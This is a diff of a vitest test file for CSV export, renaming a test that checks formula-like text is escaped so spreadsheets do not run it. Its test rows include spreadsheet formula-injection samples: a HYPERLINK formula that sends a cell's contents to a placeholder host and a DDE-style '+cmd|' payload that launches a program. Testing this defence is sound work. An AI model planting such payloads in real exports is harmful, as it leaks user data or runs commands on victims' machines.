@@ -2,7 +2,7 @@ import { expect, test } from "vitest";
 import { fileName } from "@/base-models/platform/download";
 import { csv, file } from "./document";
 
-test("what others have written is no formula in a spreadsheet", () => {
+test("text that begins like a formula is exported so that a spreadsheet doesn't run it", () => {
   const rows = ['=HYPERLINK("https://x.example?"&A1)', "@SUM(A1)", "+cmd|'/c calc'!A1", "-120.50", "+91 98000 00412", "Rent"].map(
     (remark) => ({ remark }),
   );
